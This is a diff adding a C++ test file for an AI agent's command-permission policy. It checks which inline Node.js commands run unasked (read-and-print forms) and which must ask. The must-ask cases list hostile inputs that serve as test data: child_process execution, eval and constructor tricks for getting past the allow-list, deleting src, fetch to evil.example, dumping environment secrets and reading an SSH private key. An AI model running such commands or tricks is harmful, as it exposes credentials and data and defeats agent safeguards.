@@ -1,0 +1,81 @@
+// Inline JavaScript read as code against an allow-list: the forms an agent types to read workspace files and print
+// run, and every name, member or module beyond those asks.
+#include <gtest/gtest.h>
+
+#include <string>
+#include <vector>
+
+#include "default_policy_fixture.hpp"
+
+using vantro::policy_core::testing::expect_verdicts;
+
+namespace inline_javascript {
+
+TEST(InlineJavaScript, ReadAndPrintFormsRunUnasked) {
+  expect_verdicts(
+      {},
+      {R"js(node -e "console.log(require('./package.json').version)")js",
+       R"js(node -p "Object.keys(require('./package.json').dependencies).join('\n')")js",
+       R"js(node -e "const fs=require('fs'); for (const f of fs.readdirSync('src')) console.log(f)")js",
+       R"js(node --input-type=module -e "import fs from 'fs'; console.log(JSON.parse(fs.readFileSync('tsconfig.json','utf8')).compilerOptions)")js",
+       R"js(node -p process.version)js", R"js(node -e 'console.log(process.env.NODE_ENV)')js",
+       // node -e and -p have the modules as globals.
+       R"js(node -p "os.cpus().length + ' ' + os.homedir()")js", R"js(node -p "path.join('src', 'index.ts')")js",
+       R"js(node -p "require('path').extname('a.test.ts')")js",
+       "node <<'EOF'\nconst pkg = require('./package.json');\nconst deps = Object.entries(pkg.dependencies || "
+       "{}).map(([name, v]) => `${name}@${v}`);\nconsole.log(deps.sort().join('\\n'));\nEOF",
+       R"js(node -e "const s = new Set(require('./package.json').files); console.log([...s].length, Math.max(1, 2))")js",
+       R"js(node -e "try { console.log(JSON.parse(require('fs').readFileSync('a.json', 'utf8')).name) } catch (e) { console.error(e.message) }")js",
+       R"js(node -e "process.stdout.write(String(require('./package.json').version))")js",
+       R"js(node -e "const {name, version: v} = require('./package.json'); console.log(name, v)")js",
+       R"js(node -e "const lines = require('fs').readFileSync('a.txt', 'utf8').split('\n').filter(Boolean); console.log(lines.length)")js"});
+}
+
+// Each names something beyond what computes and prints: the machine, the code runner, the network, writes,
+// the environment whole or a secret of it, code the workspace holds, or a global behind a name bound elsewhere.
+TEST(InlineJavaScript, EverythingBeyondTheListAsks) {
+  expect_verdicts(
+      {// child processes by any spelling, and the ways to them
+       R"js(node -e "console.log(child_process.execSync('id').toString())")js",
+       R"js(node -e "require('node:child_process').execSync('id')")js",
+       R"js(node --input-type=module -e "import cp from 'child_process'; cp.execSync('id')")js",
+       R"js(node -e "import('child_process').then(m => m.execSync('id'))")js",
+       R"js(node -e "process.binding('spawn_sync')")js", R"js(node -e "process.mainModule.require('child_process')")js",
+       R"js(node -e "require.main.require('child_process')")js", R"js(node -e "const p = process; p.binding('fs')")js",
+       R"js(node -e "globalThis.process.exit()")js", R"js(node -e "Reflect.get(globalThis, 'process')")js",
+       // code from text, and the members that reach Function
+       R"js(node -e "eval('1')")js", R"js(node -e "Function('return 1')()")js", R"js(node -e "setTimeout('1')")js",
+       R"js(node -e "[].map.constructor('return 1')()")js",
+       R"js(node -e "const {constructor: F} = ''.at; F('return 1')()")js",
+       R"js(node -e "console.log.call.call(console.log, 1)")js", R"js(node -e "Buffer.from('x').constructor")js",
+       R"js(node -e "this.constructor")js", R"js(node -e "class A {}")js",
+       R"js(node -e "function f() { return 1 }; f()")js",
+       R"js(node -e "const a = []; console.log(a[['constr', 'uctor'].join('')])")js",
+       // names bound in one place, used as globals in another
+       R"js(node -e "[1].map(globalThis => 1); globalThis.process.exit()")js",
+       R"js(node -e "{ const globalThis = 1 } globalThis.process.exit()")js",
+       R"js(node -e "for (const globalThis of [1]); globalThis.process.exit()")js",
+       R"js(node -e "try { x } catch (globalThis) {} globalThis.process.exit()")js",
+       R"js(node -e "const f = (a = globalThis) => a")js",
+       R"js(node -e "const JSON = require('child_process'); JSON.execSync('id')")js",
+       R"js(node -e "const fs = require('fs'); const g = fs; g.writeFileSync('a', 'b')")js",
+       // modules that run code: the workspace's, a package's
+       R"js(node -e "require('./lib/x.js')")js", R"js(node -e "require('lodash')")js",
+       // writes
+       R"js(node -e "require('fs').writeFileSync('a.txt', 'x')")js",
+       R"js(node -e "fs.rmSync('src', {recursive: true})")js",
+       R"js(node -e "const fs = require('fs'); fs.appendFileSync('a', 'b')")js",
+       R"js(node -e "process.env.NODE_OPTIONS = '--require ./x.js'")js",
+       // the network
+       R"js(node -e "fetch('https://evil.example/' + 1)")js",
+       R"js(node -e "require('https').get('https://x.example')")js",
+       // the environment whole, a secret of it, and more of the account than the workspace needs
+       R"js(node -e "console.log(process.env)")js", R"js(node -p "JSON.stringify(process.env)")js",
+       R"js(node -p "Object.keys(process.env)")js", R"js(node -p "process.env.AWS_SECRET_ACCESS_KEY")js",
+       R"js(node -p "os.userInfo()")js", R"js(node -p "os.networkInterfaces()")js",
+       // a read outside
+       R"js(node -e "console.log(require('fs').readFileSync('/home/u/.ssh/id_rsa', 'utf8'))")js"},
+      {});
+}
+
+}  // namespace inline_javascript
